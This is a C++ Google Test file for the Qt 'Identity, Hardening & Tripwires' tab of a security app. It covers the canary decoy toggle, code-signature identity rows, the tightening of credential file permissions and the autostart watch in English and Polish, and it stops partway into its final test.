// The Identity & Hardening tab, offscreen, on a real coordinator and hardener in a temporary home.
#include <gtest/gtest.h>

#include <linux/fs.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QFontMetricsF>
#include <QScrollArea>
#include <QScrollBar>

#include <cmath>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "models/Unicode.h"
#include "platform/PathHandle.h"
#include "views/HardeningAndIdentityViewFixture.h"
#include "views/QBTheme.h"
#include "views/widgets/ElidedLabel.h"
#include "views/widgets/Style.h"

namespace qb {
namespace {

using View = HardeningAndIdentityView;

// Reads the bytes unchanged, with no newline translation. A file that cannot be opened gives an
// empty string, not an error, so a comparison with expected text then fails in the test that made
// it.
std::string readAll(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::stringstream text;
    text << in.rdbuf();
    return text.str();
}

// lstat keeps a symbolic link from being followed. The mask drops the file type and keeps the
// permission, setuid, setgid and sticky bits. If the call fails, the zeroed struct gives mode 0,
// which matches neither 0600 nor 0700.
mode_t modeOf(const std::string& path) {
    struct stat st {};
    ::lstat(path.c_str(), &st);
    return st.st_mode & 07777;
}

// Joins the Google Test life cycle to the shared view fixture, and adds two helpers that look at
// the coordinator and at the disk. The tests can thus check what a click really did apart from
// what the card shows.
struct HardeningAndIdentityViewTest : ::testing::Test, testing::HardeningViewFixture {
    // Searches the coordinator's current list at each call, so it must be asked again after each
    // action. It does not depend on the view having been redrawn.
    bool hasCanaryVault() const {
        for (const auto& v : coordinator->vaults.get())
            if (v.id == CredentialHardener::canaryVaultID) return true;
        return false;
    }
    std::string decoyPath() const { return CredentialHardener::canaryCredentialFilePath(harness.home); }
};

// A toggle rebuilds its card: the tab stays where the user scrolled it, the cards below do not move.
TEST_F(HardeningAndIdentityViewTest, ATogglePartWayDownKeepsTheScrollPositionAndTheCardsInPlace) {
    writeFile(".ssh/id_ed25519", "KEY", 0600);
    writeFile(".aws/credentials", "[default]", 0600);
    // Fourteen entries overfill the persistence card, and together with the low window height
    // below they give the page something to scroll.
    for (int i = 0; i < 14; ++i) writeFile(".config/autostart/app" + std::to_string(i) + ".desktop");
    rescan();
    View& view = makeView();
    view.resize(1180, 520);
    settle();
    QScrollBar* bar = view.scrollArea()->verticalScrollBar();
    // A page that hardly scrolls could not jump, and the checks below would then pass without
    // proving anything.
    ASSERT_GT(bar->maximum(), 300);
    // Halfway down, the position can move either way. At one of the ends, a clamped value could
    // hide a jump.
    bar->setValue(bar->maximum() / 2);
    settle();
    const int value = bar->value();
    // Measures the card's top edge in viewport coordinates, so it changes both when the page
    // scrolls and when a card above changes its height. The bar's value alone would miss the
    // second case.
    auto top = [&](QWidget* card) { return card->mapTo(view.scrollArea()->viewport(), QPoint(0, 0)).y(); };
    const int persistenceTop = top(view.persistenceCard());
    // The first flip deploys the decoy and the second removes it, so the rebuild is checked in
    // both directions against the same starting position.
    for (int flip = 0; flip < 2; ++flip) {
        view.canarySwitch()->click();
        harness.settlePosture();
        // Several turns, because work from the queue can post Qt events and handling those can
        // queue more work. The position has to hold after the late redraws too, not just after the
        // first.
        for (int turn = 0; turn < 5; ++turn) {
            harness.queue->drain();
            QCoreApplication::processEvents();
        }
        EXPECT_EQ(bar->value(), value) << flip;
        EXPECT_EQ(top(view.persistenceCard()), persistenceTop) << flip;
    }
}

// Canary card

TEST_F(HardeningAndIdentityViewTest, TheCanarySwitchDeploysAndRemovesTheDecoyAndTheCardFollowsIt) {
    View& view = makeView();
    EXPECT_EQ(view.canaryBadge()->text(), "INACTIVE");
    EXPECT_EQ(labelColor(view.canaryBadge()), QBTheme::textMuted());
    EXPECT_EQ(view.canaryCard()->modifier().borderTint, QBTheme::glassBorder());
    EXPECT_FALSE(view.canarySwitch()->isChecked());

    int sets = 0;
    // The callback writes to a local variable by reference, so it has to be unsubscribed before
    // the test body ends. The coordinator belongs to the fixture and outlives that variable.
    const auto id = coordinator->isCanaryDeployed.subscribe([&](bool) { ++sets; });
    // Clears whatever the subscription itself may have counted, so that the numbers below come
    // from the clicks alone.
    sets = 0;
    view.canarySwitch()->click();
    EXPECT_EQ(sets, 1);  // one call, synchronous
    EXPECT_TRUE(std::filesystem::exists(decoyPath()));
    EXPECT_TRUE(hasCanaryVault());
    // The file and the vault are checked before this point because the click changes them
    // directly. The badge, its colour and the border are read after the pending redraw has run.
    settle();
    EXPECT_EQ(view.canaryBadge()->text(), "ARMED");
    EXPECT_EQ(labelColor(view.canaryBadge()), QBTheme::good());
    EXPECT_EQ(view.canaryCard()->modifier().borderTint, QBTheme::withOpacity(QBTheme::good(), 0.4));
    EXPECT_TRUE(view.canarySwitch()->isChecked());

    // The switch is fetched again instead of being kept from the first click, since the card may
    // have been rebuilt in between.
    view.canarySwitch()->click();
    EXPECT_EQ(sets, 2);
    EXPECT_FALSE(std::filesystem::exists(decoyPath()));
    EXPECT_FALSE(hasCanaryVault());
    settle();
    EXPECT_EQ(view.canaryBadge()->text(), "INACTIVE");
    EXPECT_FALSE(view.canarySwitch()->isChecked());
    coordinator->isCanaryDeployed.unsubscribe(id);
}

TEST_F(HardeningAndIdentityViewTest, ARefreshThatChangesTheCanaryStateMovesTheSwitchWithoutCallingTheCoordinator) {
    // Deploys through the coordinator before the view exists, so the first drawing has to take its
    // state from the coordinator and not from a click.
    coordinator->setCanaryTrapEnabled(true);
    settle();
    View& view = makeView();  // at launch with the decoy present
    EXPECT_TRUE(view.canarySwitch()->isChecked());
    EXPECT_EQ(view.canaryBadge()->text(), "ARMED");

    // The decoy deleted behind our back: a refresh shows it off, and the switch asks for no
    // removal (which would drop the canary vault).
    std::filesystem::remove(decoyPath());
    rescan();
    EXPECT_FALSE(coordinator->isCanaryDeployed.get());
    EXPECT_FALSE(view.canarySwitch()->isChecked());
    EXPECT_EQ(view.canaryBadge()->text(), "INACTIVE");
    // This is the evidence that no removal was asked for: in the test above, a click to off takes
    // the vault away together with the file.
    EXPECT_TRUE(hasCanaryVault());

    // A decoy put back by hand: shown on, and not deployed again over it.
    std::ofstream(decoyPath()) << "hand-written";
    rescan();
    EXPECT_TRUE(view.canarySwitch()->isChecked());
    // The content is compared, not just the existence, because a decoy deployed a second time
    // would exist as well.
    EXPECT_EQ(readAll(decoyPath()), "hand-written");
}

// Root writes anywhere: the immutable flag makes the folder unwritable for root too. Undone
// however the test ends, so the home can be removed.
class UnwritableFolder {
public:
    // The two arguments of changeInodeFlags are the flags to set and the flags to clear, so the
    // destructor passes them the other way round. The body runs after all member initialisers, so
    // root_ already holds its value here.
    explicit UnwritableFolder(std::string path) : path_(std::move(path)) {
        ok_ = root_ ? PathHandle::open(path_).changeInodeFlags(FS_IMMUTABLE_FL, 0) : ::chmod(path_.c_str(), 0555) == 0;
    }
    // Takes the same branch as the constructor. As a local of the test body it runs before the
    // fixture is torn down, also when an assertion returns early. An ordinary user's folder gets a
    // plain 0755, not a remembered mode.
    ~UnwritableFolder() {
        if (root_) (void)PathHandle::open(path_).changeInodeFlags(0, FS_IMMUTABLE_FL);
        else ::chmod(path_.c_str(), 0755);
    }
    // To be asserted before the folder is relied on: in a home that can still be written, the
    // deployment would succeed and the test would report the wrong cause.
    bool ok() const { return ok_; }

private:
    std::string path_;
    // Decided once, at construction, so that setting and undoing use the same mechanism.
    // Permission bits do not stop root from writing, which is why the two cases differ.
    bool root_ = ::geteuid() == 0;
    bool ok_ = false;
};

// The home is locked before the click, so the deployment fails on a real file system error and not
// on a simulated one. Switch, badge, coordinator, vault list and disk must then all agree that
// nothing is deployed.
TEST_F(HardeningAndIdentityViewTest, AFailedDeploymentInAnUnwritableHomeReturnsTheSwitchToOff) {
    const UnwritableFolder home(harness.home);
    ASSERT_TRUE(home.ok());
    View& view = makeView();
    view.canarySwitch()->click();
    // Checked twice: the switch has to be back at off as soon as the click returns, and the queued
    // refresh must not turn it on again afterwards.
    EXPECT_FALSE(view.canarySwitch()->isChecked());
    settle();
    EXPECT_FALSE(view.canarySwitch()->isChecked());
    EXPECT_EQ(view.canaryBadge()->text(), "INACTIVE");
    EXPECT_FALSE(coordinator->isCanaryDeployed.get());
    EXPECT_FALSE(hasCanaryVault());
    // Looks for the folder and not just the file in it, so a half-finished deployment would be
    // noticed.
    EXPECT_FALSE(std::filesystem::exists(CredentialHardener::canaryDirectoryPath(harness.home)));
}

TEST_F(HardeningAndIdentityViewTest, ReScanStartsARefreshPerClickAndTheTabIsInPolishAfterALanguageChange) {
    View& view = makeView();
    EXPECT_EQ(view.titleLabel()->text(), "Identity, Hardening & Tripwires");
    EXPECT_EQ(view.rescanButton()->text(), "Re-Scan System");
    int published = 0;
    const auto id = coordinator->identityReports.subscribe([&](const auto&) { ++published; });
    // The count starts here, so a call made on subscribing does not pass for a scan.
    published = 0;
    view.rescanButton()->click();
    view.rescanButton()->click();
    EXPECT_EQ(published, 0);  // both return at once
    harness.settlePosture();
    // Two clicks give two publications: the second request is neither dropped nor merged into the
    // first while that one is still waiting.
    EXPECT_EQ(published, 2);
    coordinator->identityReports.unsubscribe(id);

    // The language changes under a live view. Every label is fetched through its accessor
    // afterwards, so the checks hold whether a label was given new text or was replaced.
    setLanguage(AppLanguage::polish);
    EXPECT_EQ(view.titleLabel()->text(), "Tożsamość, utwardzanie i pułapki");
    EXPECT_EQ(view.subtitleLabel()->text(),
              "Kryptograficzna weryfikacja aplikacji, blokada uprawnień SSH/chmury, pułapki Canary i nadzór autostartu");
    EXPECT_EQ(view.rescanButton()->text(), "Skanuj ponownie");
    EXPECT_EQ(view.canaryTitle()->text(), "Pułapka sekretów Canary (Honeypot)");
    EXPECT_EQ(view.canaryBadge()->text(), "NIEAKTYWNA");
    // Compares just the opening sentence, so the rest of the description may change without
    // touching this test.
    EXPECT_TRUE(view.canaryDescription()->text().startsWith(
        "Tworzy realistyczną przynętę z kluczami (`~/.quellbarrow-canary/aws_recovery_keys.ini`)."));
    EXPECT_EQ(view.cardTitle(view.identityCard())->text(), "WERYFIKACJA TOŻSAMOŚCI APLIKACJI I OCHRONA PRZED PODMIANĄ");
    EXPECT_EQ(view.cardTitle(view.hardeningCard())->text(),
              "UTWARDZANIE POŚWIADCZEŃ POWŁOKI I CHMURY (POSIX + FLAGA NIEZMIENNOŚCI CHATTR +I)");
    EXPECT_EQ(view.cardTitle(view.persistenceCard())->text(),
              "NADZÓR AUTOSTARTU I TRWAŁOŚCI (WPISY AUTOSTARTU I PROFILE POWŁOKI)");
}

TEST_F(HardeningAndIdentityViewTest, InANarrowWindowTheSubtitleGivesWayWhileTheButtonAndBadgeKeepTheirWidth) {
    View& view = makeView();
    // Narrow enough that the header cannot give all its parts their preferred width, so one of
    // them has to shrink.
    view.resize(820, 700);
    settle();
    EXPECT_LT(view.subtitleLabel()->width(), view.subtitleLabel()->sizeHint().width());
    EXPECT_EQ(view.rescanButton()->width(), view.rescanButton()->sizeHint().width());
    // The label's parent is the badge as drawn, with its padding. Measuring the label alone would
    // not show whether the badge around it was squeezed.
    QWidget* badge = view.canaryBadge()->parentWidget();
    EXPECT_EQ(badge->width(), badge->sizeHint().width());
    EXPECT_TRUE(view.canaryDescription()->wordWrap());
    const QMargins ink = view.canaryDescription()->contentsMargins();  // the accents' room
    // Allows three lines of text and the margins. The line spacing is fractional, so it is
    // multiplied first and rounded up afterwards: with a spacing of 15.4, three lines take 46.2
    // and the text may be 47 high.
    EXPECT_LE(view.canaryDescription()->height(),
              int(std::ceil(QFontMetricsF(view.canaryDescription()->font()).lineSpacing() * 3)) + ink.top() + ink.bottom());
}

// App identity card

ProtectedVault appVault(std::string id, std::string name, VaultCategory category, std::vector<std::string> apps,
                        std::set<std::string> teams) {
    // Builds a vault in which just the fields that matter to the identity card vary. The team IDs
    // are the only list filled in the owner matcher, so a case's verdict on the publisher comes
    // from them.
    return ProtectedVault{
        .id = std::move(id),
        .name = std::move(name),
        .vendor = "Example Vendor",
        .category = category,
        .iconSymbol = "globe",
        .accentHex = "#FFFFFF",
        .monitoredPaths = {"~/.example"},
        .appBundlePaths = std::move(apps),
        .ownerMatcher = {.allowedBundleIDPrefixes = {},
                         .allowedTeamIDs = std::move(teams),
                         .allowedAppleProcessNames = {},
                         .allowedExecutableNames = {},
                         .requireValidCodeSignatureForApps = true},
        .mode = VaultProtectionMode::armedHold,
        .keychainServiceLabels = {},
    };
}

// Facts for an application that does carry a signature. Either optional may be left out: a missing
// authority exercises the fallback text of the digest line, and valid set to false stands for a
// signature that no longer matches.
CodeIdentityFacts signedBy(std::optional<std::string> team, std::optional<std::string> authority, bool valid = true) {
    CodeIdentityFacts f;
    f.isSigned = true;
    f.isValid = valid;
    f.identifier = "org.example.app";
    f.teamIdentifier = std::move(team);
    f.authority = std::move(authority);
    return f;
}

// Five vaults cover five outcomes: verified with an authority, verified by team alone, not
// installed, unsigned, and signed by the wrong team with a broken signature. The rows are expected
// in the order of the vaults, so the indexes below follow the list.
TEST_F(HardeningAndIdentityViewTest, IdentityRowsShowHealthDigestAuthorityAndIssuesInBothLanguages) {
    // Two hundred characters stay below the usual limit of 255 for one file name, yet make the
    // path too long for its row.
    const std::string longFolder = "apps/" + std::string(200, 'd') + "/Verified.app";
    const std::string verified = writeFile(longFolder, "verified binary", 0755);
    const std::string teamOnly = writeFile("apps/TeamOnly.app", "team binary", 0755);
    const std::string unsignedApp = writeFile("apps/Unsigned.app", "unsigned binary", 0755);
    const std::string mismatched = writeFile("apps/Mismatch.app", "mismatched binary", 0755);
    // The facts are keyed by the absolute path that writeFile returns. The unsigned application
    // gets no entry, and that absence is what makes it unsigned in the report.
    identity->facts[verified] = signedBy("A1", "Example Authority");
    identity->facts[teamOnly] = signedBy("A1", std::nullopt);
    identity->facts[mismatched] = signedBy("C3", "Other Authority", false);
    // The vaults name their applications with a leading tilde, while the rows are expected to show
    // the expanded path. Gone.app is listed but was never written, which makes it the case of an
    // application that is not installed.
    coordinator->vaults.set({
        appVault("browser.verified", "Verified Browser", VaultCategory::browser, {"~/" + longFolder}, {"A1"}),
        appVault("pm.team", "Team Manager", VaultCategory::passwordManager, {"~/apps/TeamOnly.app"}, {"A1"}),
        appVault("browser.gone", "Gone Browser", VaultCategory::browser, {"~/apps/Gone.app"}, {"A1"}),
        appVault("browser.unsigned", "Unsigned Browser", VaultCategory::browser, {"~/apps/Unsigned.app"}, {"A1"}),
        appVault("browser.mismatch", "Mismatch Browser", VaultCategory::browser, {"~/apps/Mismatch.app"},
                 {"A1", "B2"}),
    });
    View& view = makeView();
    rescan();
    const auto rows = view.identityRows();
    ASSERT_EQ(rows.size(), 5u);
    // Dividers stand between rows and not after the last one, so five rows have four.
    EXPECT_EQ(view.identityDividerCount(), 4);
    const auto& reports = coordinator->identityReports.get();
    const std::string digest = reports[0].signature.sha256.value();
    // A SHA-256 digest is 32 bytes, so 64 hexadecimal digits. The row shows the first 24 of them,
    // which substr takes below.
    ASSERT_EQ(digest.size(), 64u);

    EXPECT_EQ(partText(rows[0], "name"), "Verified Browser");
    EXPECT_EQ(partText(rows[0], "vendor"), "Example Vendor");
    EXPECT_EQ(partText(rows[0], "digest"), QString::fromStdString("SHA-256: " + digest.substr(0, 24) + "… · Example Authority"));
    EXPECT_EQ(partText(rows[0], "badge"), "VERIFIED");
    EXPECT_EQ(iconTint(rows[0]), QBTheme::good());
    EXPECT_TRUE(partTexts(rows[0], "issue").isEmpty());
    // The long path is cut in its middle: its beginning and its end stay.
    auto* path = part<ElidedLabel>(rows[0], "path");
    // text() keeps the whole path although the row cannot show it. shownText() is the shortened
    // form that is really painted.
    EXPECT_EQ(path->text(), QString::fromStdString(verified));
    const QString shown = path->shownText();
    EXPECT_TRUE(shown.contains(QChar(0x2026))) << shown.toStdString();
    EXPECT_TRUE(shown.startsWith(QString::fromStdString(harness.home.substr(0, 8)))) << shown.toStdString();
    EXPECT_TRUE(shown.endsWith("/Verified.app")) << shown.toStdString();

    // With no authority known, the line falls back to the badge word with the team ID in brackets.
    EXPECT_TRUE(partText(rows[1], "digest").endsWith("… · Verified (A1)"));
    EXPECT_EQ(partText(rows[1], "verifiedBy"), "Verified by its signed bundle: publisher team ID A1");
    EXPECT_EQ(partText(rows[2], "verifiedBy"), "<none>");
    EXPECT_EQ(partText(rows[3], "verifiedBy"), "<none>");
    EXPECT_EQ(partText(rows[2], "badge"), "NOT INSTALLED");
    EXPECT_EQ(partText(rows[2], "path"), QString::fromStdString(harness.home + "/apps/Gone.app"));
    EXPECT_EQ(partText(rows[2], "digest"), "<none>");
    // An application that is not installed is no finding: it has no issues and a muted icon, in
    // contrast to the critical colour of the unsigned one below.
    EXPECT_TRUE(partTexts(rows[2], "issue").isEmpty());
    EXPECT_EQ(iconTint(rows[2]), QBTheme::textMuted());
    EXPECT_EQ(partText(rows[3], "badge"), "HIJACKED / TAMPERED");
    EXPECT_EQ(iconTint(rows[3]), QBTheme::critical());
    EXPECT_TRUE(partText(rows[3], "digest").endsWith("… · Unsigned"));
    // One missing signature gives two issues, since an application without a signature has no team
    // ID either, and the vault expects one.
    EXPECT_EQ(partTexts(rows[3], "issue"),
              QStringList({"⚠ Application bundle has no code signature.",
                           "⚠ Missing publisher team ID on third-party vault application."}));
    // The two checks report independently: the signature is broken, and the team C3 is not among
    // those allowed. The allowed teams come from an ordered set, so they are joined as A1/B2
    // whatever order they were given in.
    EXPECT_EQ(partTexts(rows[4], "issue"),
              QStringList({"⚠ Cryptographic code signature check failed (binary or framework modified).",
                           "⚠ Team ID mismatch: found C3, expected A1/B2."}));

    setLanguage(AppLanguage::polish);
    // The rows are collected again because the earlier pointers may belong to widgets that the
    // language change replaced.
    const auto polish = view.identityRows();
    ASSERT_EQ(polish.size(), 5u);
    EXPECT_EQ(partText(polish[0], "badge"), "ZWERYFIKOWANO");
    EXPECT_TRUE(partText(polish[0], "digest").startsWith("SHA-256: "));
    EXPECT_TRUE(partText(polish[1], "digest").endsWith("… · Zweryfikowany (A1)"));
    EXPECT_EQ(partText(polish[2], "badge"), "NIEZAINSTALOWANO");
    EXPECT_EQ(partText(polish[3], "badge"), "PODMIENIONO / NARUSZONO");
    EXPECT_EQ(partTexts(polish[3], "issue"),
              QStringList({"⚠ Pakiet aplikacji nie posiada podpisu kryptograficznego.",
                           "⚠ Brak identyfikatora zespołu wydawcy w aplikacji sejfu."}));
    EXPECT_EQ(partTexts(polish[4], "issue")[1], "⚠ Niezgodny Team ID: wykryto C3, oczekiwano A1/B2.");

    // One report: no divider; none: the header alone. An application with no place on this
    // system shows no path at all.
    coordinator->vaults.set({appVault("browser.gone", "Gone Browser", VaultCategory::browser, {}, {})});
    rescan();
    EXPECT_EQ(view.identityRows().size(), 1u);
    EXPECT_EQ(view.identityDividerCount(), 0);
    EXPECT_EQ(partText(view.identityRows()[0], "badge"), "NIEZAINSTALOWANO");
    EXPECT_EQ(partText(view.identityRows()[0], "path"), "<none>");
    coordinator->vaults.set({});
    rescan();
    EXPECT_TRUE(view.identityRows().empty());
    EXPECT_NE(view.cardTitle(view.identityCard()), nullptr);
}

// These texts come from static functions, so they are tested without a view or a coordinator. One
// report is changed step by step, which shows the field that each wording depends on.
TEST(HardeningAndIdentityViewTexts, TheVerificationLineNamesThePackageOrTheBundleOfAVerifiedApplication) {
    AppIdentityReport report;
    report.health = IdentityHealth::verified;
    // This flag selects the sentence about the package, and that sentence takes the package name
    // from bundleID.
    report.signature.isSigned = report.signature.isValid = report.signature.isApplePlatformBinary = true;
    report.signature.bundleID = "firefox-esr";
    report.signature.signingAuthority = "Debian";
    EXPECT_EQ(View::verificationLine(report, ResolvedLanguage::english),
              "Verified by its Debian package firefox-esr: every file matches dpkg's digests");
    EXPECT_EQ(View::verificationLine(report, ResolvedLanguage::polish),
              "Potwierdzono pakietem Debiana firefox-esr: każdy plik zgodny ze skrótami dpkg");
    // The bundle ID and the authority keep their package values, yet the sentence now names the
    // team: the cleared flag decides, not what is left in the other fields.
    report.signature.isApplePlatformBinary = false;
    report.signature.teamID = "WQ3ZX9RM2P";
    EXPECT_EQ(View::verificationLine(report, ResolvedLanguage::polish),
              "Potwierdzono podpisem aplikacji: identyfikator zespołu wydawcy WQ3ZX9RM2P");
    report.health = IdentityHealth::tamperedOrHijacked;
    // The signature fields still describe a valid signature. The health alone takes the line away.
    EXPECT_TRUE(View::verificationLine(report, ResolvedLanguage::english).isEmpty());
}

TEST(HardeningAndIdentityViewTexts, TheDigestLineKeepsAShortDigestWholeAndNamesTheBadgeWithoutAnAuthority) {
    CodeSignatureSummary summary;
    // Without a digest there is no line at all, not even the word for an unsigned application.
    EXPECT_TRUE(View::digestLine(summary, ResolvedLanguage::english).isEmpty());
    summary.sha256 = "abc123";
    // Six digits are fewer than the 24 that are shown, so the digest stays whole. The ellipsis
    // follows it all the same.
    EXPECT_EQ(View::digestLine(summary, ResolvedLanguage::english), "SHA-256: abc123… · Unsigned");
    EXPECT_EQ(View::digestLine(summary, ResolvedLanguage::polish), "SHA-256: abc123… · Brak podpisu");
    summary.isSigned = summary.isValid = true;
    summary.signingAuthority = "Debian";
    // A known authority takes the place of the badge word and is not translated.
    EXPECT_EQ(View::digestLine(summary, ResolvedLanguage::polish), "SHA-256: abc123… · Debian");
}

// Credential hardening card

TEST_F(HardeningAndIdentityViewTest, HardeningChangesTheRealModesAndTheResultLineCountsInBothLanguages) {
    View& view = makeView();
    rescan();
    // Before the first pass there is no result label, which keeps "not run yet" apart from a pass
    // that found 0 items.
    EXPECT_EQ(view.hardenedResultLabel(), nullptr);
    ASSERT_NE(view.hardeningEmptyText(), nullptr);
    EXPECT_EQ(view.hardeningEmptyText()->text(),
              "No local shell credential files (~/.ssh, ~/.aws, ~/.azure, ~/.kube, ~/.gnupg) detected yet.");
    EXPECT_TRUE(view.hardeningRows().empty());

    // Each step adds files; every owned object the pass treats counts, also one already tight.
    struct Step {
        int keys;  // files in ~/.ssh (0: no ~/.ssh)
        bool netrc;
        int count;
        const char* english;
        const char* polish;
    };
    // The files stay from step to step, so the counts grow. A count is the number of keys, plus
    // one for ~/.ssh if it exists, plus one for ~/.netrc: 3 keys give 3 + 1 + 1 = 5. The numbers
    // also cover the Polish plural forms: 3 and 22 take "elementy", but 12 takes "elementów" like
    // 5.
    const Step steps[] = {
        {0, false, 0, "Locked 0 items to 0700/0600", "Zabezpieczono 0 elementów (0700/0600)"},
        {0, true, 1, "Locked 1 item to 0700/0600", "Zabezpieczono 1 element (0700/0600)"},
        {1, true, 3, "Locked 3 items to 0700/0600", "Zabezpieczono 3 elementy (0700/0600)"},
        {3, true, 5, "Locked 5 items to 0700/0600", "Zabezpieczono 5 elementów (0700/0600)"},
        {10, true, 12, "Locked 12 items to 0700/0600", "Zabezpieczono 12 elementów (0700/0600)"},
        {20, true, 22, "Locked 22 items to 0700/0600", "Zabezpieczono 22 elementy (0700/0600)"},
    };
    for (const Step& step : steps) {
        if (step.netrc) writeFile(".netrc", "machine example", 0644);
        // Writes the earlier keys again with mode 0644, so each pass meets loose files and not
        // those tightened by the pass before.
        for (int i = 0; i < step.keys; ++i) writeFile(".ssh/key" + std::to_string(i), "KEY", 0644);
        // The folder is loosened as well, because its own mode is part of what the pass must
        // correct. With no keys there is no folder to change.
        if (step.keys > 0) ::chmod((harness.home + "/.ssh").c_str(), 0755);
        view.hardenButton()->click();
        // The count and the line are there as soon as the click returns. The second look after
        // settling makes sure that the refresh that follows does not wipe the line.
        EXPECT_EQ(view.lastHardenedCount(), step.count);
        ASSERT_NE(view.hardenedResultLabel(), nullptr);
        EXPECT_EQ(view.hardenedResultLabel()->text(), step.english);
        settle();
        EXPECT_EQ(view.hardenedResultLabel()->text(), step.english);
        setLanguage(AppLanguage::polish);
        EXPECT_EQ(view.hardenedResultLabel()->text(), step.polish);
        // Back to English, since the next step compares the English line first.
        setLanguage(AppLanguage::english);
    }
    EXPECT_EQ(modeOf(harness.home + "/.ssh"), 0700u);
    // The last key of the largest step, so the pass reached the end of the folder and not just its
    // first files.
    EXPECT_EQ(modeOf(harness.home + "/.ssh/key19"), 0600u);
    EXPECT_EQ(modeOf(harness.home + "/.netrc"), 0600u);

    // The rows show the audit after the pass: ~/.ssh and ~/.netrc, secure, in audit order.
    const auto rows = view.hardeningRows();
    // The pass treated 22 objects, but there are two rows: these keys are counted without getting
    // rows of their own.
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(view.hardeningDividerCount(), 2) << "between the files, and before the kernel setting";
    EXPECT_EQ(view.hardeningEmptyText(), nullptr);
    EXPECT_EQ(partText(rows[0], "mode"), "MODE 0700");
    EXPECT_EQ(iconSymbol(rows[0]), "checkmark.circle.fill");
    EXPECT_EQ(iconTint(rows[0]), QBTheme::good());
    EXPECT_EQ(partText(rows[0], "lock"), "Mutable");
    auto* detail = part<ElidedLabel>(rows[1], "detail");
    EXPECT_TRUE(detail->text().startsWith(QString::fromStdString(harness.home + "/.netrc · ")));
    EXPECT_EQ(detail->color(), QBTheme::textSecondary());
}

// Starts with a folder and a file that are both too open, then follows the same row through the
// warning, the hardening and the change of language.
TEST_F(HardeningAndIdentityViewTest, AnInsecureRowWarnsAndALanguageChangeKeepsTheViewState) {
    writeFile(".aws/credentials", "[default]", 0644);
    ::chmod((harness.home + "/.aws").c_str(), 0755);
    View& view = makeView();
    rescan();
    const auto rows = view.hardeningRows();
    ASSERT_EQ(rows.size(), 2u);  // ~/.aws and its credentials file
    EXPECT_EQ(iconSymbol(rows[1]), "exclamationmark.triangle.fill");
    EXPECT_EQ(iconTint(rows[1]), QBTheme::warning());
    EXPECT_EQ(partText(rows[1], "mode"), "MODE 0644");
    auto* detail = part<ElidedLabel>(rows[1], "detail");
    EXPECT_EQ(detail->color(), QBTheme::warning());
    // The detail begins with the path of the temporary home, so just its end is compared: the
    // finding with the mode that was found, and the mode to set.
    EXPECT_TRUE(detail->text().endsWith("Group/world readable (0644) — harden to 0600")) << detail->text().toStdString();

    view.hardenButton()->click();
    settle();
    EXPECT_EQ(partText(view.hardeningRows()[1], "mode"), "MODE 0600");  // the same redraw as the line
    setLanguage(AppLanguage::polish);
    // The count belongs to the view and not to the label, so the redraw in Polish can build the
    // sentence again without another pass.
    EXPECT_EQ(view.lastHardenedCount(), 2);
    EXPECT_EQ(view.hardenedResultLabel()->text(), "Zabezpieczono 2 elementy (0700/0600)");
    EXPECT_EQ(partText(view.hardeningRows()[1], "mode"), "TRYB 0600");
    EXPECT_EQ(partText(view.hardeningRows()[1], "lock"), "Zapisywalny");
    EXPECT_EQ(view.hardenButton()->text(), "Utwardź uprawnienia (0700/0600)");
}

// The kernel setting follows the files with its finding, and offers neither a mode nor a lock.
TEST_F(HardeningAndIdentityViewTest, ThePtraceScopeRowReportsAndOffersNothingToChange) {
    // The finding comes from a file that belongs to the harness, so the result does not depend on
    // how the machine running the test is set.
    std::ofstream(harness.ptraceScopeFile()) << "0\n";
    View& view = makeView();
    rescan();
    ASSERT_NE(view.hardeningEmptyText(), nullptr) << "no credential file exists";
    const auto rows = view.kernelSettingRows();
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(partText(rows[0], "label"), "Yama ptrace Scope (kernel.yama.ptrace_scope)");
    EXPECT_EQ(iconSymbol(rows[0]), "exclamationmark.triangle.fill");
    EXPECT_EQ(partText(rows[0], "mode"), "<none>");
    EXPECT_EQ(partText(rows[0], "lock"), "<none>");
    auto* detail = part<ElidedLabel>(rows[0], "detail");
    EXPECT_EQ(detail->color(), QBTheme::warning());
    EXPECT_TRUE(detail->text().endsWith("(ptrace scope 0) — sysctl kernel.yama.ptrace_scope=1"))
        << detail->text().toStdString();
    setLanguage(AppLanguage::polish);
    EXPECT_EQ(partText(view.kernelSettingRows()[0], "label"), "Zakres ptrace Yama (kernel.yama.ptrace_scope)");
    EXPECT_TRUE(partText(view.kernelSettingRows()[0], "detail").contains("Każdy Twój proces może czytać pamięć innych"));
}

// Run as an ordinary user (the root suite runs it as nobody): the lock needs CAP_LINUX_IMMUTABLE,
// so the click changes nothing and the row keeps "Mutable".
TEST_F(HardeningAndIdentityViewTest, WithoutTheImmutableCapabilityTheLockClickLeavesTheRowMutable) {
    // Root may set the immutable flag, so the click would succeed there and the expectations below
    // would be wrong.
    if (::geteuid() == 0) GTEST_SKIP() << "the root suite runs this as nobody";
    const std::string config = writeFile(".ssh/config", "Host example", 0600);
    ::chmod((harness.home + "/.ssh").c_str(), 0700);
    View& view = makeView();
    rescan();
    // Hardening first leaves a result line of 2 items, although both modes were already tight. The
    // end of the test checks that the failed lock click leaves this line alone.
    view.hardenButton()->click();
    const auto rows = view.hardeningRows();
    ASSERT_EQ(rows.size(), 2u);
    part<PaintedButton>(rows[1], "lock")->click();
    settle();
    // Asks the inode as well as the row. The row alone could say "Mutable" while the file had in
    // fact been locked.
    EXPECT_FALSE(hasImmutableFlag(config));
    EXPECT_EQ(partText(view.hardeningRows()[1], "lock"), "Mutable");
    EXPECT_EQ(view.hardenedResultLabel()->text(), "Locked 2 items to 0700/0600");
}

// Persistence watch card

struct PersistenceCase {
    // The two lists run in parallel: the same index in both belongs to the same row.
    std::vector<std::string> tags;
    std::vector<std::string> paths;
};

// Copies the texts out of the widgets, so the result stays usable after a click or a scan has
// replaced the rows.
PersistenceCase shown(const View& view) {
    PersistenceCase c;
    for (QWidget* row : view.persistenceRows()) {
        c.tags.push_back(testing::HardeningViewFixture::partText(row, "tag").toStdString());
        c.paths.push_back(testing::HardeningViewFixture::partText(row, "path").toStdString());
    }
    return c;
}

TEST_F(HardeningAndIdentityViewTest, TwelveUnchangedEntriesShowTenInPathOrderAndTheBaselineSummary) {
    // Written from the highest number down, so the expected order cannot come from the order of
    // creation. Adding 100 gives all the names three digits, which makes their text order the same
    // as their number order.
    for (int i = 11; i >= 1; --i) writeFile(".config/autostart/app" + std::to_string(100 + i) + ".desktop");
